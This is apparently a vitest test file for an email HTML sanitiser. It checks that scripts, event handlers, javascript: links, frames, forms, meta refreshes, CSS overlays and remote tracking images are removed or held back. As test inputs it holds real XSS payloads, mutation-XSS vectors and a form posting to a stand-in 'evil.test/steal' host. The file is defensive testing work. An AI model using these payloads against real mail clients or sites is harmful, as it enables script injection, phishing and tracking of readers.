import { JSDOM } from 'jsdom';
import { describe, expect, it } from 'vitest';
import type { WindowLike } from 'dompurify';
import { mailDocument, sanitizeMailHtml } from './mailHtml.ts';

/**
 * One window serves all the tests: `sanitizeMailHtml` adds its hooks on each call and removes them
 * before it returns, so nothing carries over to the next body.
 */
const win = new JSDOM('').window as unknown as WindowLike;
const clean = (html: string, remoteImages = false) => sanitizeMailHtml(html, { remoteImages }, win);

/** Everything in a sanitised body that could run, navigate, submit or phone home. */
function dangers(html: string): string[] {
  const doc = new JSDOM(`<body>${html}</body>`).window.document;
  const found: string[] = [];
  for (const el of doc.body.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase();
    if (['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'base', 'meta', 'link', 'audio', 'video'].includes(tag)) found.push(`<${tag}>`);
    for (const a of el.attributes) {
      if (/^on/i.test(a.name)) found.push(`${tag}[${a.name}]`);
      if (/^(href|src|action|formaction|xlink:href|background|poster|srcset)$/i.test(a.name) && /^\s*(javascript|vbscript|data:text|http:)/i.test(a.value))
        found.push(`${tag}[${a.name}=${a.value}]`);
    }
  }
  return found;
}

describe('mail bodies are sanitised', () => {
  it.each([
    ['a script', '<p>oi</p><script>parent.marker=1</script>'],
    ['a script inside svg', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['an image error handler', '<img src="x" onerror="alert(1)">'],
    ['handlers on ordinary tags', '<div onclick="alert(1)" onmouseover="alert(2)">x</div><body onload="alert(3)">'],
    ['javascript: links', '<a href="javascript:alert(1)">a</a><a href=" JaVaScRiPt:alert(1)">b</a><a href="&#106;avascript:alert(1)">c</a>'],
    ['vbscript and data links', '<a href="vbscript:msgbox(1)">a</a><a href="data:text/html,<script>alert(1)</script>">b</a>'],
    ['a form', '<form action="https://evil.test/steal"><input name="senha"><button formaction="https://evil.test">Enviar</button></form>'],
    ['frames and objects', '<iframe src="https://evil.test"></iframe><object data="x.swf"></object><embed src="x.swf">'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">'],
    ['a base', '<base href="https://evil.test/">'],
    ['a linked stylesheet', '<link rel="stylesheet" href="https://tracker.test/x.css">'],
  ])('%s leaves nothing that runs or navigates', (_name, html) => {
    // The detector sees the danger in the raw body, so an empty list below means it is gone.
    expect(dangers(html)).not.toEqual([]);
    // For the form row the raw body gives `<form>`, `<input>` and `<button>`; its https addresses
    // add nothing to the list. After sanitising, all three must be gone.
    expect(dangers(clean(html).html)).toEqual([]);
  });

  // These only turn dangerous when the output is parsed again (as the frame does): check after two round trips.
  it.each([
    ['mutation XSS through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['a template', '<template><script>alert(1)</script></template>'],
    ['a math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['a style closing early in svg', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ])('%s stays inert when parsed again', (_name, html) => {
    const once = clean(html).html;
    // This is the first round trip; `dangers` parses the serialised result once more, which makes
    // the second.
    const reparsed = new JSDOM(`<body>${once}</body>`).window.document.body.innerHTML;
    expect(dangers(reparsed)).toEqual([]);
    // The text is searched too, because `querySelectorAll` does not enter the content of a
    // `<template>`, while `innerHTML` does write it out.
    expect(reparsed).not.toMatch(/onerror|<script/i);
  });

  it('keeps the formatting: paragraphs, bold, tables, sizes, inline styles and style sheets', () => {
    const out = clean(
      '<div dir="ltr"><p style="color:#c00">Prezada <b>comunidade</b>,</p><table width="600" cellpadding="4"><tr><td colspan="2" bgcolor="#eee">13/03</td></tr></table><img src="data:image/png;base64,iVBORw0KGgo=" width="120" height="40" alt="logo"><style>p{margin:0}</style></div>',
    ).html;
    expect(out).toContain('<b>comunidade</b>');
    expect(out).toMatch(/style="color: ?(#c00|rgb\(204, 0, 0\));?"/);
    expect(out).toContain('<td colspan="2" bgcolor="#eee">13/03</td>');
    expect(out).toContain('width="600"');
    expect(out).toContain('width="120" height="40"');
    expect(out).toMatch(/^<style>p ?\{margin: 0(px)?;\}<\/style>/);
  });

  it("keeps a head's style sheet, read by the CSS parser: its rules stay, what would load or move goes", () => {
    const out = clean(
      '<html><head><style>@import url("https://tracker.test/a.css"); .titulo{color:#060;font-size:22px} @media (max-width:600px){.col{width:100%;position:fixed}} @font-face{font-family:x;src:url(https://tracker.test/f.woff)} @keyframes voa{to{transform:translateY(-500px)}} b{content:"</style><script>x</script>"}</style></head><body><h1 class="titulo">Olá</h1></body></html>',
    ).html;
    const sheet = /^<style>([\s\S]*?)<\/style>/.exec(out)?.[1] ?? '';
    expect(sheet).toMatch(/\.titulo ?\{color: ?(#060|rgb\(0, 102, 0\)); font-size: 22px;\}/);
    expect(sheet).toMatch(/@media \(max-width: ?600px\) ?\{\.col ?\{width: 100%;\}\}/);
    expect(sheet).not.toMatch(/@import|@font-face|@keyframes|tracker|fixed/);
    // Nothing in the sheet can close its element.
    expect(out.match(/<\/style>/g)).toHaveLength(1);
    expect(out).toContain('<h1 class="titulo">Olá</h1>');
  });

  it('opens links outside with no referrer, keeps mail and phone links, drops pings', () => {
    const doc = new JSDOM(
      `<body>${clean('<a href="https://vora.test/a" ping="https://tracker.test">a</a><a href="mailto:x@vora.test">m</a><a href="tel:+5561">t</a><a href="#sec">s</a>').html}</body>`,
    ).window.document;
    const links = [...doc.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel'), a.getAttribute('ping')]);
    expect(links).toEqual([
      ['https://vora.test/a', '_blank', 'noopener noreferrer', null],
      ['mailto:x@vora.test', '_blank', 'noopener noreferrer', null],
      ['tel:+5561', '_blank', 'noopener noreferrer', null],
      ['#sec', '_blank', 'noopener noreferrer', null],
    ]);
  });

  it('holds remote images back until asked (a tracking pixel included), never loads plain http ones', () => {
    const body =
      '<img src="https://tracker.test/p.gif" width="1" height="1"><img src="http://cdn.test/a.png"><img src="data:image/png;base64,iVBORw0KGgo=" alt="logo"><img srcset="https://cdn.test/b.png 2x" src="https://cdn.test/b.png">';
    const blocked = clean(body);
    expect(blocked.blockedImages).toBe(2);
    const doc = new JSDOM(`<body>${blocked.html}</body>`).window.document;
    expect([...doc.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([null, null, 'data:image/png;base64,iVBORw0KGgo=', null]);
    expect(blocked.html).not.toContain('srcset');
    const shown = new JSDOM(`<body>${clean(body, true).html}</body>`).window.document;
    expect([...shown.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([
      'https://tracker.test/p.gif',
      null,
      'data:image/png;base64,iVBORw0KGgo=',
      'https://cdn.test/b.png',
    ]);
  });

  it.each([
    ['fixed', 'position: fixed; inset:0'],
    ['sticky', 'position:sticky;top:0'],
    ['absolute', 'position:absolute;top:0;left:0;width:100%;height:100%'],
    ['a comment inside', 'position:/**/fixed;top:0'],
    ['a CSS escape', 'position:\\66ixed;top:0'],
    ['upper case and !important', 'POSITION: FIXED !important'],
    ['a variable', '--p: fixed; position: var(--p)'],
    ['a transform', 'transform: translate(0, -300px)'],
    ['a z-index', 'z-index: 99'],
  ])('a layer laid over the message by %s loses what moves it', (_name, style) => {
    for (const out of [clean(`<a href="https://evil.test"><div style="${style}">x</div></a>`).html, clean(`<style>.o{${style}}</style><div class="o">x</div>`).html]) {
      // What the parser read is what counts: no position but static or relative, no offset, no lift, no transform.
      expect(out).not.toMatch(/position\s*:|transform|translate|z-index|inset|\btop\s*:/i);
    }
  });

  it('keeps harmless positioning: relative without offsets, and static', () => {
    expect(clean('<div style="position:relative;color:red">x</div>').html).toMatch(/position: relative/);
  });

  it("shows the message's own pictures from what it names by cid:, never from the network", () => {
    const cidImages = new Map([['logo@vora.edu.br', 'data:image/png;base64,iVBORw0KGgo=']]);
    const out = sanitizeMailHtml(
      '<img src="cid:Logo@VORA.edu.br" alt="a"><img src="cid:falta@vora" alt="b"><img src="cid:x" alt="c">',
      { remoteImages: true, cidImages: new Map([...cidImages, ['x', 'https://tracker.test/p.gif']]) },
      win,
    );
    const doc = new JSDOM(`<body>${out.html}</body>`).window.document;
    expect([...doc.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual(['data:image/png;base64,iVBORw0KGgo=', null, null]);
    expect(out.cids).toEqual(['logo@vora.edu.br', 'falta@vora', 'x']);
  });

  it('counts the plain http images it refuses for good, apart from the https ones it holds back', () => {
    const out = clean('<img src="http://cdn.test/a.png"><img src="HTTP://cdn.test/b.png"><img src="https://cdn.test/c.png">');
    expect([out.insecureImages, out.blockedImages]).toEqual([2, 1]);
    expect(clean('<img src="http://cdn.test/a.png">', true).insecureImages).toBe(1);
  });

  it('the frame document carries its own policy: nothing but inline styles, and images only once allowed', () => {
    const closed = mailDocument('<p>x</p>', { remoteImages: false });
    // The semicolon straight after `data:` matters: it proves that no further image source
    // follows.
    expect(closed).toContain("default-src 'none'; style-src 'unsafe-inline'; img-src data:;");
    expect(closed).toContain('<meta name="referrer" content="no-referrer">');
    expect(closed).toContain('<base target="_blank">');
    // This exact ending needs a run where `location` is undefined or its host is not loopback;
    // otherwise `mailDocument` adds that host after `https:`.
    expect(mailDocument('<p>x</p>', { remoteImages: true })).toContain('img-src data: https:;');
  });
});
